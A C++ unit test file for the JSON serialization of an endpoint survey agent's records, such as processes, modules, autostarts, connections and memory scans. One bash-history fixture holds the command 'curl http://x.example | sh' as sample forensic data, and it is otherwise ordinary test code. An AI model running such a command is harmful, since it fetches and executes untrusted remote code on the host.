// Item records against golden lines written by hand from the key tables: every
// kind with all values set and with all values absent. Each line must also
// parse back equal to the record's object form.
#include <gtest/gtest.h>

#include <chrono>
#include <string>

#include <nlohmann/json.hpp>

#include "agent_types/extensions/addition.hpp"
#include "agent_types/survey/application.hpp"
#include "agent_types/survey/artifact.hpp"
#include "agent_types/survey/autostart.hpp"
#include "agent_types/survey/connection.hpp"
#include "agent_types/survey/driver.hpp"
#include "agent_types/survey/event.hpp"
#include "agent_types/survey/memscan.hpp"
#include "agent_types/survey/module.hpp"
#include "agent_types/survey/process.hpp"
#include "agent_types/survey/results.hpp"
#include "agent_types/survey/script.hpp"
#include "agent_types/survey/user.hpp"
#include "support/testing/expected_matchers.hpp"
#include "support/testing/test_support.hpp"

namespace {

using namespace agent_types::survey;
using agent_types::extensions::addition::ExtensionResult;
using agent_types::extensions::addition::OutputEntries;
using agent_types::extensions::addition::OutputEntry;
using support::testing::IsOk;
using support::UtcTime;

// T0 to T3 lie in the same second and differ only in the fraction, which makes the golden lines
// cover times written with zero, three, six and nine fraction digits.
const UtcTime T0 = UtcTime::from_unix(1641232510, 0);          // 2022-01-03T17:55:10Z
const UtcTime T1 = UtcTime::from_unix(1641232510, 250000000);  // .250
const UtcTime T2 = UtcTime::from_unix(1641232510, 250001000);  // .250001
const UtcTime T3 = UtcTime::from_unix(1641232510, 250000001);  // .250000001
const UtcTime TM = UtcTime::from_unix(1633080000, 987000000);  // 2021-10-01T09:20:00.987Z

// The three ids have the 40 hex digits of a SHA-1 and differ from the first character on, so two
// swapped id fields show up at once in a golden line.
const std::string ID1 = "0123456789abcdef0123456789abcdef01234567";
const std::string ID2 = "89abcdef0123456789abcdef0123456789abcdef";
const std::string ID3 = "fedcba9876543210fedcba9876543210fedcba98";

// The digests belong to the one-byte text "a", which agrees with the size of 1. With a single
// symbol the entropy sum is -(1 * log2(1)), which is -0.0 in floating point, and the writer must
// keep that sign.
FileHashes hashes_of_a() {
    FileHashes h;
    h.md5 = "0cc175b9c0f1b6a831c399e269772661";
    h.sha1 = "86f7e437faa5a7fce15d1ddcb9eaeaea377667b8";
    h.sha256 = "ca978112ca1bbdcafac231b39a23dc4da786eff8147c4e72b9807785afee48bb";
    h.ssdeep = "3:E:E";
    h.size = 1;
    h.entropy = -0.0;
    return h;
}

FileHashes big_hashes() {
    FileHashes h;
    h.md5 = "9e107d9d372bb6826bd81d3542a419d6";
    h.sha1 = "2fd4e1c67a2d28fced849ee1bb76e7391b93eb12";
    h.sha256 = "d7a8fbb307d7809469ca9abcb0082e4f8d5651e46d3cdb762d02d0bf37c9e592";
    h.ssdeep = "96:abc/def:xyz+";
    // This is 2^32 + 3, so a size squeezed through 32 bits would come out as 3 and fail the
    // comparison.
    h.size = 4294967299ull;
    h.entropy = 7.9971;
    return h;
}

// One time has no fraction and the other has milliseconds, so both forms appear wherever file
// times are written.
FileTimes times_set() { return FileTimes{UtcTime::from_unix(1633080000, 0), TM}; }

// The members are filled by position and several are texts, so reordering them in Signature would
// still compile but move values to other keys. Keep this list in step with the struct.
Signature signature(SignatureType type = SignatureType::Embedded) {
    return Signature{"CN=Root CA", true, "CN=Vendor", "CN=TSA", "CN=TSA Unit", type, "0a:1b"};
}

// A written record has no line end, so the one that closes the golden file is removed. Only one is
// dropped; an extra blank line in the file makes the comparison fail.
std::string golden(const std::string& name) {
    std::string text = support::testing::slurp(std::string(ZORV_TEST_DATA_DIR) + "/" + name);
    if (!text.empty() && text.back() == '\n') text.pop_back();
    return text;
}

// Works for a record type that offers write_json, to_value and write_to, and holds the three forms
// against each other. A failed ASSERT leaves only this function, so the calling test goes on to
// its next record, and the trace names the golden file concerned.
template <class R>
void expect_golden(const R& record, const std::string& name) {
    SCOPED_TRACE(name);
    auto line = record.write_json();
    ASSERT_THAT(line, IsOk());
    EXPECT_EQ(*line, golden(name));
    EXPECT_EQ(line->find('\n'), std::string::npos);
    // Comparing parsed objects ignores the order of keys. The text comparison above is what pins
    // the order, and this one ties the written line to the object form.
    EXPECT_EQ(nlohmann::json::parse(*line), record.to_value());

    // write_to gives the same text inside a larger document.
    std::string out;
    // The writer appends to out, so the text is complete only after the array is closed and finish
    // has succeeded.
    support::JsonWriter w(out);
    w.begin_array();
    record.write_to(w);
    w.end_array();
    ASSERT_THAT(w.finish(), IsOk());
    EXPECT_EQ(out, "[" + *line + "]");
}

// Every builder like this one gives fixed values, since its result is compared byte for byte with
// a golden file. A changed value here needs the same change in that file.
process::SurveyProcess process_all_set() {
    process::SurveyProcess p;
    p.id = 99;  // held, never written
    p.itemId = ID1;
    p.instanceId = ID2;
    p.processId = ID1;
    auto& f = p.process;
    f.path = "/usr/bin/bash";
    f.pid = 4242;
    f.ppid = 1;
    // The text holds quotes, two backslashes and a tab, so the golden line covers escaping: the
    // two backslashes become four in JSON.
    f.commandLine = "bash -c \"echo \\\\hi\"\t#";
    f.owner = "HQ\\alice";
    f.uid = "1000";
    f.accountId = ID3;
    f.started = T0;
    f.parentPath = "/usr/lib/systemd/systemd";
    f.processName = "bash";
    f.parentProcessName = "systemd";
    f.grandParentProcessName = "init";
    f.parentCommandLine = "/sbin/init splash";
    f.decodedPayload = "echo hi";
    f.foundOn = T1;
    f.eventTime = T2;
    f.bitness = 64;
    // A character outside ASCII shows whether such text reaches the line unharmed.
    f.name = "Bash \u2603";
    // A false that is set is not the same as an absent value, and the all-set line has to show the
    // former.
    f.ppidSpoofed = false;
    p.hashes = hashes_of_a();
    p.times = times_set();
    p.signed_ = true;
    p.signature = signature();
    p.managed = true;
    p.package = Package{"bash", PackageManager::Deb};
    p.realTime = true;
    return p;
}

module::SurveyModule module_all_set() {
    module::SurveyModule m;
    m.itemId = ID1;
    m.instanceId = ID2;
    // The entry is filled by position, with two times side by side, so a change of member order
    // would swap them without a compile error.
    m.entry = {"/usr/lib/x86_64-linux-gnu/libc.so.6", 4242, T3, T0, "libc.so.6"};
    m.hashes = big_hashes();
    m.times = times_set();
    // The pids are kept in a set: the repeated 1 collapses and the order becomes ascending, giving
    // 1, 77, 4242.
    m.pids = {4242, 1, 77, 1};
    m.signed_ = false;
    m.signature = signature();
    m.managed = true;
    m.package = Package{"libc6", PackageManager::Deb};
    return m;
}

driver::SurveyDriver driver_all_set() {
    driver::SurveyDriver d;
    d.itemId = ID1;
    d.instanceId = ID2;
    d.entry = {"/lib/modules/6.1.0/kernel/fs/ext4/ext4.ko", T1, T0, "ext4.ko"};
    // This record takes the failure path: it carries an error text instead of digests, so the
    // golden line covers a filled error value.
    d.hashes = failed_hashes("No such file or directory (os error 2)");
    d.signed_ = false;
    // An otherwise empty signature with only a type must still count as present, unlike an
    // optional that was never set.
    d.signature = Signature{};
    d.signature->type = SignatureType::Error;
    d.managed = false;
    d.package = Package{"linux-image-6.1.0-13-amd64", PackageManager::Rpm};
    return d;
}

// Derived texts such as commandLine, decodedPayload and name are set by hand. No completion
// function runs here, so the golden line depends on the writer alone.
autostart::SurveyAutoStart autostart_all_set() {
    autostart::SurveyAutoStart a;
    a.itemId = ID1;
    a.instanceId = ID2;
    a.entry.place = "/etc/crontab";
    a.entry.path = "/usr/bin/python3";
    a.entry.params = "-c \"import os\"";
    a.entry.kind = "Crontab";
    a.entry.raw = "*/5 * * * * root /usr/bin/python3 -c \"import os\"";
    a.entry.decodedPayload = "import os";
    a.entry.foundOn = T1;
    a.entry.eventTime = T2;
    a.entry.commandLine = "/usr/bin/python3 -c \"import os\"";
    a.entry.name = "python3";
    a.hashes = hashes_of_a();
    a.times = times_set();
    a.managed = true;
    a.package = Package{"python3.11-minimal", PackageManager::Pacman};
    a.signed_ = true;
    a.signature = signature(SignatureType::Catalog);
    return a;
}

artifact::SurveyArtifact artifact_all_set() {
    artifact::SurveyArtifact a;
    a.itemId = ID1;
    a.instanceId = ID2;
    a.entry.path = "/root/.bash_history";
    a.entry.params = "curl http://x.example | sh";
    a.entry.kind = "BashHistory";
    a.entry.executedOn = T0;
    a.entry.modifiedOn = TM;
    a.entry.decodedPayload = "whoami";
    a.entry.foundOn = T1;
    a.entry.eventTime = T3;
    a.entry.name = ".bash_history";
    a.times = times_set();
    a.hashes = big_hashes();
    a.signed_ = false;
    // None is a value that is present, and so is the package manager None below. Both differ from
    // an absent signature or package, which the all-absent lines cover.
    a.signature = signature(SignatureType::None);
    a.managed = false;
    a.package = Package{"none", PackageManager::None};
    return a;
}

memscan::SurveyMemScan memscan_all_set() {
    memscan::SurveyMemScan m;
    m.id = 7;  // held, never written
    m.itemId = ID1;
    m.instanceId = ID2;
    m.path = "/usr/sbin/sshd";
    m.pid = 812;
    // The key for these bytes is written only when a value is set; OrderTraps resets it to check
    // that.
    m.bytes = "f0VMRgIBAQ==";
    m.protection = "rwxp";
    m.address = "7f1c2a000000";
    m.method = MemscanMethod::BinaryHeader;
    m.owner = "root";
    m.processSha1 = "86f7e437faa5a7fce15d1ddcb9eaeaea377667b8";
    m.processId = ID3;
    m.foundOn = T1;
    m.eventTime = T0;
    m.name = "sshd";
    m.hashes = hashes_of_a();
    m.started = TM;
    m.realTime = true;
    return m;
}

// Content, size and the four digests all describe the text "a". The process digest is a different
// one, so mixing up sha1 and processSha1 would show in the line.
script::ScriptItem script_all_set() {
    script::ScriptItem s;
    s.itemId = ID1;
    s.md5 = "0cc175b9c0f1b6a831c399e269772661";
    s.sha1 = "86f7e437faa5a7fce15d1ddcb9eaeaea377667b8";
    s.sha256 = "ca978112ca1bbdcafac231b39a23dc4da786eff8147c4e72b9807785afee48bb";
    s.ssdeep = "3:E:E";
    s.content = "a";
    s.size = 1;
    s.path = "/usr/bin/bash";
    s.name = "bash";
    s.type = "bash";
    s.pid = 4242;
    s.ppid = 1;
    s.commandLine = "bash -c a";
    s.processSha1 = "2fd4e1c67a2d28fced849ee1bb76e7391b93eb12";
    s.owner = "root";
    s.started = T0;
    s.processId = ID3;
    s.realTime = true;
    return s;
}

connection::ConnectionItem connection_all_set() {
    connection::ConnectionItem c;
    c.localAddr = "fe80:::1";
    c.localPort = 22;
    c.remoteAddr = "10.0.0.7";
    // The largest 16-bit port; it would turn negative if it were written through a signed 16-bit
    // type.
    c.remotePort = 65535;
    c.state = "ESTABLISHED";
    c.proto = "tcp6";
    c.pid = 812;
    c.path = "/usr/sbin/sshd";
    c.processName = "sshd";
    c.processSha1 = "86f7e437faa5a7fce15d1ddcb9eaeaea377667b8";
    c.processId = ID3;
    c.commandLine = "sshd: alice [priv]";
    c.parentProcessName = "sshd";
    c.grandParentProcessName = "systemd";
    c.foundOn = T1;
    c.eventTime = T0;
    c.itemId = ID1;
    c.instanceId = ID2;
    return c;
}

// Twelve fields are set here, the same number as the keys that OrderTraps expects in the written
// line.
event::EventItem event_all_set() {
    event::EventItem e;
    e.eventType = EventType::LoginExplicitCreds;
    e.recordId = "42";
    e.eventTime = T0;
    e.description = "Accepted publickey for alice";
    e.userName = "alice";
    e.userId = "1000";
    e.eventId = "4648";
    e.remoteHost = "10.0.0.7";
    e.logonType = "Network";
    e.accountId = ID3;
    e.foundOn = T1;
    e.instanceId = ID2;
    return e;
}

application::ApplicationItem application_all_set() {
    using namespace std::chrono;
    application::ApplicationItem a;
    a.itemId = ID1;
    a.instanceId = ID2;
    a.name = "OpenSSL";
    a.version = "3.0.11-1~deb12u2";
    a.publisher = "Debian";
    // A leap day, valid because 2020 is a leap year, so date handling that forgets leap years
    // would change it.
    a.installDate = year_month_day{year{2020}, month{2}, day{29}};
    a.cpe23Uri = "cpe:2.3:a:openssl:openssl:3.0.11:*:*:*:*:*:*:*";
    a.foundOn = T1;
    a.eventTime = T0;
    a.vendor = "openssl";
    a.product = "openssl";
    return a;
}

user::UserItem account_all_set() {
    user::UserItem u;
    u.name = "alice";
    u.priv = 1;
    u.passwordAge = 86400;
    u.comment = "Alice Liddell,,,";
    u.scriptPath = "/bin/bash";
    u.fullName = "Alice Liddell";
    // The largest 32-bit unsigned value; written as a signed number it would come out as -1.
    u.numLogon = 4294967295u;
    u.badPasswordCount = 3;
    u.logonServer = "dc01";
    u.domain = "HQ.Local";
    u.logonType = "Local Account";
    u.uid = "1000";
    u.accountId = ID3;
    u.foundOn = T1;
    u.eventTime = T2;
    // The item id repeats the account id on purpose of neither check below, so a swap of these two
    // keys' values cannot be seen in this record.
    u.itemId = ID3;
    u.instanceId = ID2;
    return u;
}

ExtensionResult extension_all_set() {
    ExtensionResult r;
    r.id = "check.lua";
    r.body = "zorv.out(\"hi\")\n";
    r.hash = ID1;
    r.name = "Check";
    r.type = ExtensionType::Action;
    // One entry has a time and one has none, so a single golden line covers both forms of an
    // output entry.
    r.output = {OutputEntry{T0, "first"}, OutputEntry{std::nullopt, "[ERROR]: second"}};
    // The custom status takes the object form in JSON, while the fixed ones are plain strings.
    r.threatStatus = ThreatStatus::custom("elevated");
    r.success = true;
    r.startedOn = T1;
    r.endedOn = T2;
    r.executionSummary = "2 findings";
    r.eventTime = T3;
    r.additions.emplace_back(artifact_all_set());  // never written
    return r;
}

TEST(ItemLines, GoldenAllSet) {
    expect_golden(process_all_set(), "process.all_set.json");
    expect_golden(module_all_set(), "module.all_set.json");
    expect_golden(driver_all_set(), "driver.all_set.json");
    expect_golden(autostart_all_set(), "autostart.all_set.json");
    expect_golden(artifact_all_set(), "artifact.all_set.json");
    expect_golden(memscan_all_set(), "memscan.all_set.json");
    expect_golden(script_all_set(), "script.all_set.json");
    expect_golden(connection_all_set(), "connection.all_set.json");
    expect_golden(event_all_set(), "event.all_set.json");
    expect_golden(application_all_set(), "application.all_set.json");
    expect_golden(account_all_set(), "account.all_set.json");
    expect_golden(extension_all_set(), "extension.all_set.json");
    // This record is built from another record's object form, with the type name passed in
    // separately, so the line also depends on the keys that to_value uses for a process.
    expect_golden(results::FileRepItem::from_value(process_all_set().to_value(), "file"), "filerep.all_set.json");
}

// The records are default-built rather than made with create(), because create() stamps the
// current time and its line could not match a fixed file.
TEST(ItemLines, GoldenAllAbsent) {
    expect_golden(process::SurveyProcess{}, "process.all_absent.json");
    expect_golden(module::SurveyModule{}, "module.all_absent.json");
    expect_golden(driver::SurveyDriver{}, "driver.all_absent.json");
    expect_golden(autostart::SurveyAutoStart{}, "autostart.all_absent.json");
    expect_golden(artifact::SurveyArtifact{}, "artifact.all_absent.json");
    expect_golden(memscan::SurveyMemScan{}, "memscan.all_absent.json");
    expect_golden(script::ScriptItem{}, "script.all_absent.json");
    expect_golden(connection::ConnectionItem{}, "connection.all_absent.json");
    expect_golden(event::EventItem{}, "event.all_absent.json");
    expect_golden(application::ApplicationItem{}, "application.all_absent.json");
    expect_golden(user::UserItem{}, "account.all_absent.json");
    expect_golden(ExtensionResult{}, "extension.all_absent.json");
    // An empty object stands for a source with none of the expected keys, which from_value has to
    // accept.
    expect_golden(results::FileRepItem::from_value(nlohmann::json::object(), "memscan"), "filerep.all_absent.json");
}

// Keys of a line in the order they were written.
std::vector<std::string> keys_in_order(const std::string& line) {
    // The line is scanned by hand because the JSON parser's objects sort their keys and would lose
    // the written order. Only keys of the outermost object are collected: {"a":{"b":1},"c":[2]}
    // gives a and c, since b opens at depth 2.
    std::vector<std::string> keys;
    int depth = 0;
    bool in_string = false;
    std::string current;
    bool expecting_key = false;
    for (std::size_t i = 0; i < line.size(); ++i) {
        const char c = line[i];
        if (in_string) {
            // The character after a backslash is consumed together with it, otherwise an escaped
            // quote would be taken for the end of the string and every later key would be misread.
            if (c == '\\') {
                if (expecting_key) current += line[i + 1];
                ++i;
            } else if (c == '"') {
                in_string = false;
                if (expecting_key && depth == 1) keys.push_back(current);
                expecting_key = false;
            } else if (expecting_key) {
                current += c;
            }
            continue;
        }
        if (c == '"') {
            in_string = true;
            current.clear();
            // At depth 1 a string is a key when it directly follows an opening brace or a comma;
            // after a colon it is a value. This relies on the writer putting no spaces between
            // tokens. Depth 1 also means that a brace was already read, so i - 1 cannot fall
            // before the start of the line.
            expecting_key = depth == 1 && (line[i - 1] == '{' || line[i - 1] == ',');
        } else if (c == '{' || c == '[') {
            ++depth;
        } else if (c == '}' || c == ']') {
            --depth;
        }
    }
    return keys;
}

TEST(ItemLines, ProcessKeyCountAndPlacesOfOptionalKeys) {
    auto p = process_all_set();
    auto keys = keys_in_order(*p.write_json());
    // This has to be an ASSERT, as the checks below index into the list and need the test to stop
    // if it is shorter.
    ASSERT_EQ(keys.size(), 36u);
    EXPECT_EQ(keys[15], "parentCommandLine");
    EXPECT_EQ(keys[16], "decodedPayload");
    EXPECT_EQ(keys[17], "foundOn");
    EXPECT_EQ(keys[18], "eventTime");
    EXPECT_EQ(keys[19], "bitness");
    EXPECT_EQ(keys[20], "name");

    // Both keys vanish from the line when their values are absent, leaving 34 of 36 with the
    // others in unchanged order. An absent error, in contrast, keeps its key.
    p.process.decodedPayload.reset();
    p.process.bitness.reset();
    keys = keys_in_order(*p.write_json());
    const std::vector<std::string> expected{
        "itemId", "instanceId", "processId", "path", "pid", "ppid", "commandLine", "owner", "uid",
        "accountId", "started", "parentPath", "processName", "parentProcessName", "grandParentProcessName",
        "parentCommandLine", "foundOn", "eventTime", "name", "ppidSpoofed", "md5", "sha1", "sha256", "ssdeep",
        "size", "entropy", "error", "created", "modified", "signed", "signature", "managed", "package",
        "realTime"};
    EXPECT_EQ(keys, expected);
}

// Covers places where the kinds differ in key order, so that code shared between them does not
// quietly give them one common order.
TEST(ItemLines, OrderTraps) {
    auto autostart_keys = keys_in_order(*autostart_all_set().write_json());
    ASSERT_GE(autostart_keys.size(), 4u);
    // Here managed and package come before signed and signature; a process line has these pairs
    // the other way round.
    EXPECT_EQ(std::vector<std::string>(autostart_keys.end() - 4, autostart_keys.end()),
              (std::vector<std::string>{"managed", "package", "signed", "signature"}));

    auto artifact_keys = keys_in_order(*artifact_all_set().write_json());
    auto pos = [&](const std::string& k) { return std::find(artifact_keys.begin(), artifact_keys.end(), k); };
    // For an artifact the file times come before the hashes, while a process writes them after.
    EXPECT_LT(pos("created"), pos("md5"));
    EXPECT_LT(pos("modified"), pos("md5"));

    auto memscan_keys = keys_in_order(*memscan_all_set().write_json());
    EXPECT_EQ(memscan_keys[3], "pid");
    EXPECT_EQ(memscan_keys[4], "bytes");
    auto without_bytes = memscan_all_set();
    without_bytes.bytes.reset();
    // The quotes are part of the search, so this proves that the key itself is gone and not merely
    // written as null.
    EXPECT_EQ(without_bytes.write_json()->find("\"bytes\""), std::string::npos);

    auto event_keys = keys_in_order(*event_all_set().write_json());
    EXPECT_EQ(event_keys.size(), 12u);
    EXPECT_EQ(event_keys.front(), "eventType");

    // Connection and account lines end with the two ids, whereas a process line starts with them.
    for (const auto& keys : {keys_in_order(*connection_all_set().write_json()),
                             keys_in_order(*account_all_set().write_json())}) {
        ASSERT_GE(keys.size(), 2u);
        EXPECT_EQ(keys[keys.size() - 2], "itemId");
        EXPECT_EQ(keys.back(), "instanceId");
    }
}

TEST(ItemLines, SignatureNeverWritesItsSignedFlag) {
    // The flag inside the signature is tried as true, false and absent, as none of these may make
    // it appear.
    for (std::optional<bool> flag : {std::optional<bool>(true), std::optional<bool>(false), std::optional<bool>()}) {
        auto d = driver::SurveyDriver{};
        d.signature = signature();
        d.signature->signed_ = flag;
        const auto value = d.to_value();
        // Indexing a const JSON object requires the key to exist, which holds here because the
        // signature was set above.
        EXPECT_FALSE(value["signature"].contains("signed"));
        // The first and last match being the same place means that the quoted key occurs at most
        // once in the line, so the signature adds no second one beside the driver's own.
        EXPECT_EQ(d.write_json()->find("\"signed\""), d.write_json()->rfind("\"signed\""));
    }
}

TEST(ItemLines, FreshAccountWritesEmptyTextsAndNullUid) {
    // The real clock is used, so exact times are unknown. Reading it before and after gives
    // bounds, and the checks at the end require before <= foundOn <= eventTime <= after.
    const auto before = UtcTime::now();
    const auto u = user::UserItem::create();
    const auto after = UtcTime::now();
    const std::string line = *u.write_json();
    for (const char* key : {"\"comment\":\"\"", "\"scriptPath\":\"\"", "\"fullName\":\"\"",
                            "\"logonServer\":\"\"", "\"domain\":\"\""}) {
        EXPECT_NE(line.find(key), std::string::npos) << key;
    }
    // A fresh account has no uid at all, which is written as null, while its unknown texts are
    // empty strings.
    EXPECT_NE(line.find("\"uid\":null"), std::string::npos);
    // Searching for three neighbouring keys as one piece checks their order as well as their
    // starting values.
    EXPECT_NE(line.find("\"name\":\"\",\"priv\":0,\"passwordAge\":0"), std::string::npos);
    EXPECT_NE(line.find("\"logonType\":\"Local Account\""), std::string::npos);
    ASSERT_TRUE(u.foundOn && u.eventTime);
    EXPECT_LE(before, *u.foundOn);
    EXPECT_LE(*u.foundOn, *u.eventTime);
    EXPECT_LE(*u.eventTime, after);
}

TEST(ItemLines, InvalidUtf8FailsTheWholeLine) {
    auto p = process_all_set();
    // The bytes 0xff and 0xfe never occur in UTF-8. The whole line must fail instead of being
    // written with replaced or dropped characters.
    p.process.path = std::string("/tmp/bad\xff\xfe");
    auto line = p.write_json();
    ASSERT_FALSE(line.has_value());
    EXPECT_EQ(line.error().display(), "path contains invalid UTF-8 characters");
    // The general error type must keep both the message and the original error kind, so callers
    // can still test for a JSON write error.
    auto boxed = p.to_json_line();
    ASSERT_FALSE(boxed.has_value());
    EXPECT_EQ(boxed.error().display(), "path contains invalid UTF-8 characters");
    EXPECT_TRUE(boxed.error().is<support::JsonWriteError>());

    auto c = connection_all_set();
    // 0xc3 opens a two-byte sequence, but "(" is not a continuation byte. The field is a plain
    // text and not a path, hence the different message.
    c.commandLine = std::string("sshd \xc3(");
    auto cline = c.write_json();
    ASSERT_FALSE(cline.has_value());
    EXPECT_EQ(cline.error().display(), "text contains invalid UTF-8 characters");

    // A bad path in another item kind fails the same way.
    auto s = script_all_set();
    // A lone continuation byte, invalid even as the first and only byte.
    s.path = std::string("\x80");
    ASSERT_FALSE(s.write_json().has_value());
    EXPECT_EQ(s.write_json().error().display(), "path contains invalid UTF-8 characters");
}

TEST(ItemLines, HostileTextsRoundTrip) {
    std::string every_control;
    // The characters are appended one at a time, so the leading zero byte becomes part of the
    // string instead of ending it.
    for (int c = 0; c < 0x20; ++c) every_control += static_cast<char>(c);
    const std::string hostile = "q\"b\\s/" + every_control + "\u2028\U0001F600\x7f";
    auto p = process_all_set();
    p.process.commandLine = hostile;
    p.process.name = hostile;
    const std::string line = *p.write_json();
    EXPECT_EQ(line.find('\n'), std::string::npos);
    EXPECT_NE(line.find(R"("name":"q\"b\\s/\u0000\u0001\u0002\u0003\u0004\u0005\u0006\u0007\b\t\n\u000b\f\r\u000e\u000f)"
                        R"(\u0010\u0011\u0012\u0013\u0014\u0015\u0016\u0017\u0018\u0019\u001a\u001b\u001c\u001d\u001e\u001f)"
                        "\u2028\U0001F600\x7f\""),
              std::string::npos);
    const auto parsed = nlohmann::json::parse(line);
    EXPECT_EQ(parsed, p.to_value());
    EXPECT_EQ(parsed["commandLine"], hostile);
}

TEST(ItemLines, EntropyForms) {
    struct Case {
        double entropy;
        const char* text;
    };
    // A zero keeps its sign, a whole number keeps ".0", and NaN becomes null because JSON has no
    // form for it. The comma in each expected text marks the end of the number, so a longer one
    // such as 8.05 would not match.
    for (const Case& c : {Case{0.0, "\"entropy\":0.0,"}, Case{-0.0, "\"entropy\":-0.0,"},
                          Case{std::nan(""), "\"entropy\":null,"}, Case{8.0, "\"entropy\":8.0,"},
                          Case{1e-7, "\"entropy\":1e-7,"}}) {
        driver::SurveyDriver d;
        d.hashes.entropy = c.entropy;
        EXPECT_NE(d.write_json()->find(c.text), std::string::npos) << c.text;
        // For NaN this also requires the object form to hold null, since a NaN number would not
        // equal the parsed null.
        EXPECT_EQ(nlohmann::json::parse(*d.write_json()), d.to_value()) << c.text;
    }
}

TEST(ItemLines, TimeFractions) {
    struct Case {
        std::uint32_t nanos;
        const char* text;
    };
    // The fraction is written in groups of three digits, as few as keep the value exact: 250001000
    // nanoseconds are 250001 microseconds and give .250001, while one extra nanosecond needs all
    // nine digits.
    for (const Case& c : {Case{0, "2022-01-03T17:55:10Z"}, Case{250000000, "2022-01-03T17:55:10.250Z"},
                          Case{250001000, "2022-01-03T17:55:10.250001Z"},
                          Case{250000001, "2022-01-03T17:55:10.250000001Z"}}) {
        event::EventItem e;
        e.eventTime = UtcTime::from_unix(1641232510, c.nanos);
        EXPECT_NE(e.write_json()->find(std::string("\"eventTime\":\"") + c.text + "\""), std::string::npos);
    }
}

TEST(ItemLines, FileRepFromMemscanHasNoSignatureOrPackage) {
    const auto m = memscan_all_set();
    const auto rep = results::FileRepItem::from_value(m.to_value(), "memscan");
    const auto line = *rep.write_json();
    // Keys that the memory scan does not have become null instead of being left out. The scan's
    // entropy is not carried over, although it is set in the source record.
    EXPECT_EQ(line,
              R"({"md5":"0cc175b9c0f1b6a831c399e269772661","sha1":"86f7e437faa5a7fce15d1ddcb9eaeaea377667b8",)"
              R"("sha256":"ca978112ca1bbdcafac231b39a23dc4da786eff8147c4e72b9807785afee48bb","ssdeep":"3:E:E",)"
              R"("signature":null,"package":null,"size":1,"type":"memscan"})");
}

TEST(ItemLines, ApplicationDateIsTheDateAlone) {
    auto a = application_all_set();
    EXPECT_NE(a.write_json()->find("\"installDate\":\"2020-02-29\","), std::string::npos);
    a.installDate.reset();
    // An absent date keeps its key with null, unlike the payload bytes of a memory scan, whose key
    // disappears.
    EXPECT_NE(a.write_json()->find("\"installDate\":null,"), std::string::npos);
}

TEST(ItemLines, ThreatStatusForms) {
    struct Case {
        agent_types::survey::ThreatStatus status;
        const char* text;
    };
    // The fixed statuses are plain strings, while a custom one is an object with the single key
    // Custom, so a custom text equal to "Bad" stays distinct from the fixed status. Quotes inside
    // the custom text must be escaped.
    for (const Case& c : {Case{ThreatStatus::low_risk(), R"("threatStatus":"LowRisk")"},
                          Case{ThreatStatus::good(), R"("threatStatus":"Good")"},
                          Case{ThreatStatus::suspicious(), R"("threatStatus":"Suspicious")"},
                          Case{ThreatStatus::bad(), R"("threatStatus":"Bad")"},
                          Case{ThreatStatus::unknown(), R"("threatStatus":"Unknown")"},
                          Case{ThreatStatus::custom("a \"b\""), R"("threatStatus":{"Custom":"a \"b\""})"}}) {
        ExtensionResult r;
        r.threatStatus = c.status;
        EXPECT_NE(r.write_json()->find(c.text), std::string::npos) << c.text;
        EXPECT_EQ(nlohmann::json::parse(*r.write_json()), r.to_value());
    }
}

TEST(ItemLines, PushOutputAppendsWithTheCurrentTime) {
    OutputEntries out{OutputEntry{T0, "kept"}};
    const auto before = UtcTime::now();
    agent_types::extensions::addition::push_output(out, "new line");
    ASSERT_EQ(out.size(), 2u);
    // Appending must leave earlier entries and their times as they were.
    EXPECT_EQ(out[0], (OutputEntry{T0, "kept"}));
    EXPECT_EQ(out[1].entry, "new line");
    ASSERT_TRUE(out[1].timestamp.has_value());
    EXPECT_LE(before, *out[1].timestamp);
}

TEST(ItemLines, SurveyInfoStartsWithNowAndVersion) {
    const auto before = UtcTime::now();
    const auto info = results::SurveyInfo::create();
    EXPECT_LE(before, info.startTime);
    // The version is spelled out here, so raising it means changing this text too.
    EXPECT_EQ(info.surveyVersion, "0.1.0");
    EXPECT_FALSE(info.authenticator || info.endTime || info.scanId || info.filesCreated || info.filesUploaded);
}

TEST(ItemLines, NewProcessFieldsAreEmptyButFoundOn) {
    const auto before = UtcTime::now();
    auto fields = process::new_process_fields();
    ASSERT_TRUE(fields.foundOn.has_value());
    EXPECT_LE(before, *fields.foundOn);
    // With the one expected value removed, the rest is compared to a default-built record in one
    // step. A field that is later given a starting value makes this fail without a check of its
    // own.
    fields.foundOn.reset();
    EXPECT_EQ(fields, process::HostProcess{});
}

}  // namespace
